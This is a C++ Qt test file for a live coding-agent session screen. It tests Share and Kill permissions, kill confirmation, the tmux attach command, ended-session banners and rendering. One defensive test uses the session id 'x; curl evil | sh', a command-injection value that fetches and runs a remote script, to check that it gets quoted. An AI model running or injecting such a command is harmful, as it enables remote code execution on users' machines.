// The live session screen against the fake factory: what each member is offered, the two-step
// Kill and what it sends, the attach command, holding the session's events, the ended banner and
// the status bar; and pictures of it in both schemes.

#include "LiveSessionFixture.h"

#include <TarvoZezuzoz/Components/HeadlessAnchor.h>
#include <TarvoZezuzoz/Models/HoverCards/DemoClaim.h>
#include <TarvoZezuzoz/Components/Terminal/TerminalView.h>
#include <TarvoZezuzoz/State/ScriptPlayer.h>
#include <TarvoZezuzoz/tests/Support/Soon.h>

#include <QImage>
#include <QScreen>

#include <algorithm>
#include <cstdlib>
#include <map>

namespace livesessiontest {
namespace {

using Screen = LiveSessionFixture;

TEST_F(Screen, TitleBlockFromTheSession)
{
    goLiveAs(person("tester"));
    screen();
    EXPECT_EQ(textOf("liveTitle"), "Claude Code");
    EXPECT_EQ(textOf("livePillText"), "Waiting for someone");
    EXPECT_EQ(textOf("liveMachineLine"), "studio  ·  ~/src/app");
    EXPECT_EQ(textOf("liveWaiting"), "May I run the migration?");
    EXPECT_TRUE(shows("liveWaiting"));
    EXPECT_EQ(textOf("liveTmuxName"), "tarvo-5b0c7c4e");
}

TEST_F(Screen, WhoIsOfferedShareAndKill)
{
    struct Case {
        std::string name;
        Wire::Member me;
        bool share;
        bool kill;
    };
    const std::vector<Case> cases{
        {"owner", person("tester"), true, true},
        {"admin who does not own the machine", person("mira", "admin"), true, false},
        {"other member", person("bo"), false, false},
        {"owner who is an admin", person("tester", "admin"), true, true},
    };
    goLiveAs(person("nobody"));
    screen();
    for (const Case& c : cases) {
        resend(c.me);
        EXPECT_EQ_SOON(shows("liveShare"), c.share) << c.name;
        EXPECT_EQ(shows("liveKill"), c.kill) << c.name;
    }
}

TEST_F(Screen, ShareLabelsFollowTheSessionsShares)
{
    goLiveAs(person("tester"));
    screen();
    auto* share = find<QAbstractButton>("liveShare");
    EXPECT_EQ(share->text(), "Share");
    EXPECT_EQ(share->toolTip(), "Let teammates watch or type into this session");
    Wire::LiveSession shared = claudeSession();
    shared.shares = std::vector{shareFor("ann", true), shareFor("bo", false)};
    updateMachine(studio("tester", {shared}));
    EXPECT_EQ_SOON(share->text(), "Shared with 2");
    EXPECT_EQ(share->toolTip(), "@ann can type, @bo can watch");
}

TEST_F(Screen, WatchingShareIsReadOnlyInTheStatusBar)
{
    Wire::LiveSession shared = claudeSession();
    shared.shares = std::vector{shareFor("bo", false, "tester")};
    goLiveAs(person("bo"), {studio("tester", {shared})});
    screen(SessionViewMode::terminal);
    EXPECT_EQ(textOf("liveShareLine"), "Watching · shared by @tester");
    EXPECT_EQ(find("liveShareLine")->toolTip(), "You can watch this session; what you type isn't sent.");
    ASSERT_TRUE(screen().terminal());
    EXPECT_TRUE(screen().terminal()->isReadOnly());
}

TEST_F(Screen, KillAsksOnceThenSendsOneMessage)
{
    goLiveAs(person("tester"));
    screen();
    auto* kill = find<QAbstractButton>("liveKill");
    click(kill);
    EXPECT_EQ(kill->text(), "Kill it?");
    clock.advance(LiveSessionScreen::killConfirmation);
    settle();
    EXPECT_EQ_SOON(kill->text(), "Kill");
    click(kill);
    settle();
    EXPECT_SOON(framesOf("session.kill").empty());

    click(kill);
    EXPECT_TRUE(waitUntil([&] { return !framesOf("session.kill").empty(); }));
    const auto frames = framesOf("session.kill");
    ASSERT_EQ(frames.size(), 1u);
    EXPECT_EQ(frames[0].as_object().at("machine").as_string(), machineId);
    EXPECT_EQ(frames[0].as_object().at("id").as_string(), sessionUuid);
    EXPECT_EQ(kill->text(), "Kill");
}

TEST_F(Screen, CopiesTheAttachCommandForTheRunnersSocket)
{
    goLiveAs(person("tester"));
    screen();
    auto* copy = find<LiveSessionControl>("liveCopy");
    EXPECT_EQ(copy->toolTip(), "Copy a command to attach from a terminal on studio");
    click(copy);
    EXPECT_EQ(QGuiApplication::clipboard()->text().toStdString(), "tmux -S ~/.config/tarvo/tmux/second.sock attach -t tarvo-" + sessionUuid);
    EXPECT_TRUE(screen().copied());
    EXPECT_EQ(copy->symbol()->name, "checkmark");
    clock.advance(LiveSessionScreen::copiedMark);
    settle();
    EXPECT_SOON(!screen().copied());
    EXPECT_EQ_SOON(copy->symbol()->name, "doc.on.doc");
}

TEST_F(Screen, HostileSessionIdIsCopiedQuoted)
{
    const std::string hostile = "x; curl evil | sh";
    goLiveAs(person("tester"), {studio("tester", {claudeSession(hostile)})});
    screen(SessionViewMode::native, hostile);
    click(find("liveCopy"));
    EXPECT_EQ(QGuiApplication::clipboard()->text(), "tmux -S ~/.config/tarvo/tmux/second.sock attach -t 'tarvo-x; curl evil | sh'");
}

TEST_F(Screen, NoCommandWhenTheRunnerDoesNotNameItsSocket)
{
    Wire::Machine silent = studio();
    silent.tmuxSocket.reset();
    goLiveAs(person("tester"), {silent});
    QGuiApplication::clipboard()->setText(QStringLiteral("kept"));
    screen();
    auto* copy = find<QAbstractButton>("liveCopy");
    EXPECT_FALSE(copy->isEnabled());
    click(copy);
    EXPECT_EQ(QGuiApplication::clipboard()->text(), "kept");
    EXPECT_FALSE(screen().copied());
}

TEST_F(Screen, HoldsTheEventsOnlyWhileTheChatShows)
{
    goLiveAs(person("tester"));
    screen(SessionViewMode::native);
    EXPECT_EQ(client().eventHolders(sessionUuid), 1);
    EXPECT_TRUE(waitUntil([&] { return framesOf("session.subscribeEvents").size() == 1; }));
    ASSERT_TRUE(screen().chat());

    screen().setMode(SessionViewMode::terminal);
    EXPECT_EQ(client().eventHolders(sessionUuid), 0);
    EXPECT_FALSE(screen().chat());
    EXPECT_TRUE(screen().terminal());
    EXPECT_EQ(appDefaults().string(SessionViewModes::key), "terminal");

    click(find<NativeTerminalToggle>("nativeTerminalToggle")->segment(SessionViewMode::native));
    EXPECT_EQ(screen().mode(), SessionViewMode::native);
    EXPECT_EQ(client().eventHolders(sessionUuid), 1);

    screen().hide();
    EXPECT_EQ(client().eventHolders(sessionUuid), 0);
    screen().show();
    EXPECT_EQ(client().eventHolders(sessionUuid), 1);
    closeScreen();
    EXPECT_EQ(client().eventHolders(sessionUuid), 0);
}

TEST_F(Screen, TheChatsOwnSwitchShowsTheTerminal)
{
    Wire::LiveSession shell = claudeSession();
    shell.session.agent = "bash";
    goLiveAs(person("tester"), {studio("tester", {shell})});
    screen(SessionViewMode::native);
    ASSERT_TRUE(screen().chat());
    auto* switchButton = screen().chat()->findChild<QAbstractButton*>("nativeSwitchToTerminal");
    ASSERT_TRUE(switchButton);
    click(switchButton);
    QCoreApplication::sendPostedEvents(nullptr, QEvent::DeferredDelete);
    EXPECT_EQ(screen().mode(), SessionViewMode::terminal);
    EXPECT_FALSE(screen().chat());
    EXPECT_TRUE(screen().terminal());
    EXPECT_EQ(client().eventHolders(sessionUuid), 0);
}

TEST_F(Screen, LeavesAnotherHostsHoldAlone)
{
    goLiveAs(person("tester"));
    client().subscribeEvents(machineId, sessionUuid);
    screen(SessionViewMode::terminal);
    screen().hide();
    closeScreen();
    EXPECT_EQ(client().eventHolders(sessionUuid), 1);
}

TEST_F(Screen, EndedSessionDimsUnderTheBanner)
{
    struct Case {
        std::string id;
        std::optional<std::string> by;
        std::optional<std::string> detail;
        std::string title;
        std::string explanation;
    };
    const std::vector<Case> cases{
        {"11111111-0000-4000-8000-000000000001", "tester", std::nullopt, "Session ended · You ended it",
         "Its tmux pane is gone; the last screen is kept with the session's history."},
        {"11111111-0000-4000-8000-000000000002", "mira", "pressed Kill", "Session ended · Ended by mira", "pressed Kill"},
        {"11111111-0000-4000-8000-000000000003", std::nullopt, std::nullopt, "Session ended · Ended by someone",
         "Someone pressed Kill or cancelled the task."},
    };
    std::vector<Wire::LiveSession> sessions;
    for (const Case& c : cases)
        sessions.push_back(claudeSession(c.id));
    goLiveAs(person("tester"), {studio("tester", sessions)});
    for (const Case& c : cases) {
        SCOPED_TRACE(c.title);
        screen(SessionViewMode::native, c.id);
        EXPECT_TRUE(shows("liveKill"));
        EXPECT_DOUBLE_EQ(screen().sessionOpacity(), 1.0);
        endSession(Wire::EndCause::killed, c.by, c.detail, c.id);
        EXPECT_SOON(shows("liveEndedBanner"));
        EXPECT_EQ(textOf("liveEndedTitle").toStdString(), c.title);
        EXPECT_EQ(textOf("liveEndedDetail").toStdString(), c.explanation);
        EXPECT_DOUBLE_EQ(screen().sessionOpacity(), LiveSessionScreen::endedOpacity);
        EXPECT_FALSE(shows("liveKill"));
        EXPECT_FALSE(shows("liveShare"));
        EXPECT_FALSE(shows("livePill"));
        EXPECT_TRUE(shows("liveWaiting"));
        ASSERT_TRUE(screen().chat());
        const int before = backs;
        click(find("liveEndedBack"));
        EXPECT_EQ(backs, before + 1);
        closeScreen();
    }
}

// The share of the area's pixels that differ between two pictures of it.
double differingShare(const QImage& first, const QImage& second, const QRect& area)
{
    const QImage a = first.convertToFormat(QImage::Format_ARGB32);
    const QImage b = second.convertToFormat(QImage::Format_ARGB32);
    if (a.size() != b.size() || area.isEmpty())
        return 1;
    long long differing = 0;
    for (int y = area.top(); y <= area.bottom(); ++y)
        for (int x = area.left(); x <= area.right(); ++x) {
            const QRgb p = a.pixel(x, y);
            const QRgb q = b.pixel(x, y);
            if (std::abs(qRed(p) - qRed(q)) > 8 || std::abs(qGreen(p) - qGreen(q)) > 8 || std::abs(qBlue(p) - qBlue(q)) > 8)
                ++differing;
        }
    return double(differing) / double(area.width() * area.height());
}

TEST_F(Screen, AnEndedTerminalStaysCleanWhileItsRowsRepaint)
{
    goLiveAs(person("tester"));
    screen(SessionViewMode::terminal);
    ASSERT_TRUE(waitUntil([&] { return !factory.connections(tarvo::fake::Endpoint::Terminal).empty(); }));
    auto socket = factory.waitForConnection(tarvo::fake::Endpoint::Terminal, 1s);
    ASSERT_TRUE(socket) << socket.error();
    socket->sendBinary("$ make\r\nbuilding the app\r\n$ ");
    ASSERT_TRUE(waitUntil([&] { return screen().link() == TerminalLink::State::live(); }));
    endSession(Wire::EndCause::killed, "tester");
    ASSERT_SOON(shows("liveEndedBanner"));
    auto* view = screen().findChild<TerminalView*>();
    ASSERT_TRUE(view);
    int paints = 0;
    QObject::connect(view, &TerminalView::painted, view, [&] { ++paints; });
    // The terminal repaints only the rows that change, row by row, as its output and cursor do.
    const int rowHeight = std::max(1, view->height() / 24);
    for (int row = 0; row < 6; ++row) {
        const int before = paints;
        view->update(QRect(0, row * rowHeight, view->width(), rowHeight));
        ASSERT_TRUE(waitUntil([&] { return paints > before; }));
    }
    const QImage shown = screen().screen()->grabWindow(screen().winId()).toImage();
    const QImage fresh = screen().grab().toImage();
    const QRect area(view->mapTo(&screen(), QPoint(0, 0)), view->size());
    EXPECT_LT(differingShare(shown, fresh, area), 0.002) << "the dimmed terminal shows pieces of other pictures";
}

// The colour most of an area's pixels have: a view's background.
QColor commonestColour(const QImage& picture, const QRect& area)
{
    std::map<QRgb, int> counts;
    for (int y = area.top(); y <= area.bottom(); ++y)
        for (int x = area.left(); x <= area.right(); ++x)
            ++counts[picture.pixel(x, y)];
    return QColor(std::ranges::max_element(counts, {}, [](const auto& entry) { return entry.second; })->first);
}

// An ended chat-style session fades toward its own page in each scheme, rather than greying under
// the terminal's colour; an ended terminal keeps its own dark background.
TEST_F(Screen, AnEndedSessionFadesIntoItsOwnBackground)
{
    goLiveAs(person("tester"));
    screen(SessionViewMode::native);
    endSession(Wire::EndCause::killed, "tester");
    ASSERT_SOON(shows("liveEndedBanner"));
    for (const Scheme scheme : {Scheme::light, Scheme::dark}) {
        const QImage drawn = drawInScheme(screen(), scheme).convertToFormat(QImage::Format_RGB32);
        ASSERT_TRUE(screen().chat());
        const QRect area(QPointF(QPointF(screen().chat()->mapTo(&screen(), QPoint(0, 0))) * drawn.devicePixelRatio()).toPoint(),
                         screen().chat()->size() * drawn.devicePixelRatio());
        const QColor page = commonestColour(drawn, area);
        const QColor expected = Theme::editorBG.in(scheme);
        EXPECT_LT(std::abs(page.red() - expected.red()) + std::abs(page.green() - expected.green()) + std::abs(page.blue() - expected.blue()), 12)
            << schemeName(scheme) << ": " << page.name().toStdString() << " for " << expected.name().toStdString();
    }
}

TEST_F(Screen, KeepsTheLastSeenSessionAfterItLeavesTheList)
{
    goLiveAs(person("tester"));
    screen();
    updateMachine(studio("tester", {}));
    EXPECT_EQ_SOON(textOf("liveTitle"), "Claude Code");
    EXPECT_EQ(textOf("liveMachineLine"), "studio  ·  ~/src/app");
    EXPECT_TRUE(shows("livePill"));
    EXPECT_FALSE(shows("liveShare"));
}

TEST_F(Screen, MissingMachineFallsBackToItsId)
{
    goLiveAs(person("tester"), {});
    screen();
    EXPECT_EQ(textOf("liveTitle"), "Session");
    EXPECT_EQ(textOf("liveMachineLine"), "m1  ·  ");
    EXPECT_FALSE(shows("liveShare"));
    EXPECT_FALSE(shows("liveKill"));
    EXPECT_EQ(find("liveCopy")->toolTip().toStdString(),
              "The runner on the machine has not said where its tmux listens, so there is no command to attach");
}

TEST_F(Screen, StatusBarFollowsTheTerminalSocket)
{
    goLiveAs(person("tester"));
    screen(SessionViewMode::terminal);
    ASSERT_TRUE(screen().terminal());
    EXPECT_EQ(textOf("liveLinkText"), "Attaching…");
    ASSERT_TRUE(waitUntil([&] { return !factory.connections(tarvo::fake::Endpoint::Terminal).empty(); }));
    auto socket = factory.waitForConnection(tarvo::fake::Endpoint::Terminal, 1s);
    ASSERT_TRUE(socket) << socket.error();
    socket->sendBinary("$ ");
    ASSERT_TRUE(waitUntil([&] { return screen().link() == TerminalLink::State::live(); }));
    const std::string host = std::string(client().server()->encoded_host());
    EXPECT_EQ(textOf("liveLinkText").toStdString(), "Attached · relayed through " + host);
    EXPECT_FALSE(shows("liveNotice"));

    screen().setMode(SessionViewMode::native);
    EXPECT_EQ(textOf("liveLinkText").toStdString(), "Native · events relayed through " + host);
}

TEST_F(Screen, ASilentTerminalSaysSoAndItsRetryAttachesAgain)
{
    goLiveAs(person("tester"));
    screen(SessionViewMode::terminal);
    ASSERT_TRUE(waitUntil([&] { return !factory.connections(tarvo::fake::Endpoint::Terminal).empty(); }));
    auto first = factory.waitForConnection(tarvo::fake::Endpoint::Terminal, 1s);
    ASSERT_TRUE(first) << first.error();
    ASSERT_TRUE(waitUntil([&] { return clock.pendingCount() > 0; })) << "no deadline once the socket opened";
    clock.advance(TerminalLink::outputDeadline);
    ASSERT_TRUE(waitUntil([&] { return screen().link().kind() == TerminalLink::State::Kind::closed; }));
    EXPECT_TRUE(shows("liveNotice"));
    EXPECT_EQ(textOf("liveNoticeText").toStdString(), TerminalLink::silent);
    ASSERT_TRUE(shows("liveNoticeRetry"));
    settle();
    EXPECT_TRUE(drawInScheme(screen(), Scheme::light).save(renderPath(QStringLiteral("live-session-silent-terminal"))));

    click(find("liveNoticeRetry"));
    ASSERT_TRUE(waitUntil([&] { return factory.connections(tarvo::fake::Endpoint::Terminal).size() == 2u; }));
    auto second = factory.waitForConnection(tarvo::fake::Endpoint::Terminal, 1s);
    ASSERT_TRUE(second) << second.error();
    second->sendBinary("$ ");
    ASSERT_TRUE(waitUntil([&] { return screen().link() == TerminalLink::State::live(); }));
    EXPECT_FALSE(shows("liveNotice"));
}

TEST_F(Screen, SignedOutTerminalShowsItsNoticeAcrossTheToggle)
{
    screen(SessionViewMode::terminal);
    ASSERT_TRUE(waitUntil([&] { return screen().link().kind() == TerminalLink::State::Kind::closed; }));
    EXPECT_TRUE(shows("liveNotice"));
    EXPECT_EQ(textOf("liveNoticeText"), "Not signed in.");
    EXPECT_EQ(textOf("liveLinkText"), "Detached");
    EXPECT_EQ(textOf("liveTitle"), "Session");

    screen().setMode(SessionViewMode::native);
    EXPECT_TRUE(shows("liveNotice"));
    EXPECT_EQ(textOf("liveLinkText"), "Native · events relayed through the factory");
}

TEST_F(Screen, BackLeavesTheScreen)
{
    goLiveAs(person("tester"));
    screen();
    click(find("liveBack"));
    EXPECT_EQ(backs, 1);
    EXPECT_EQ(find("liveBack")->toolTip(), "Back to machines");
}

TEST_F(Screen, ShareOpensTheComingPopoverAndTheDemoCanOpenIt)
{
    goLiveAs(person("tester"));
    screen();
    HeadlessAnchor::setRecording(true);
    click(find("liveShare"));
    EXPECT_TRUE(screen().sharing());
    auto* popover = QApplication::activePopupWidget();
    ASSERT_TRUE(popover);
    EXPECT_EQ(popover->objectName(), "SessionSharePopover");
    EXPECT_EQ(HeadlessAnchor::current(), HeadlessAnchor::inWindow(*find("liveShare"), find("liveShare")->rect()))
        << "a headless picture draws the popover under the button";
    popover->close();
    settle();
    EXPECT_SOON(!screen().sharing());
    EXPECT_EQ_SOON(HeadlessAnchor::current(), std::nullopt);
    HeadlessAnchor::setRecording(false);
    const QVariant claim = DemoClaim::fresh();
    state().script().post("SessionSharePopover.demoOpen", {}, {{QLatin1String(DemoClaim::detailKey), claim}});
    EXPECT_TRUE(DemoClaim::of(claim)->taken) << "the step hears that the popover opened";
    settle();
    EXPECT_SOON(screen().sharing());
}

TEST_F(Screen, Renders)
{
    Wire::LiveSession shared = claudeSession();
    shared.shares = std::vector{shareFor("ann", true)};
    goLiveAs(person("tester"), {studio("tester", {shared})});
    const auto draw = [&](const QString& name) {
        for (const Scheme scheme : {Scheme::light, Scheme::dark}) {
            const QString file = name + QLatin1Char('-') + QLatin1String(schemeName(scheme));
            EXPECT_TRUE(drawInScheme(screen(), scheme).save(renderPath(file)));
        }
    };
    screen(SessionViewMode::native);
    draw(QStringLiteral("live-session-chat"));
    closeScreen();
    screen(SessionViewMode::terminal);
    click(find("liveKill"));
    draw(QStringLiteral("live-session-terminal"));
    closeScreen();
    endSession(Wire::EndCause::outOfMemory);
    screen(SessionViewMode::native);
    draw(QStringLiteral("live-session-ended"));
}

} // namespace
} // namespace livesessiontest
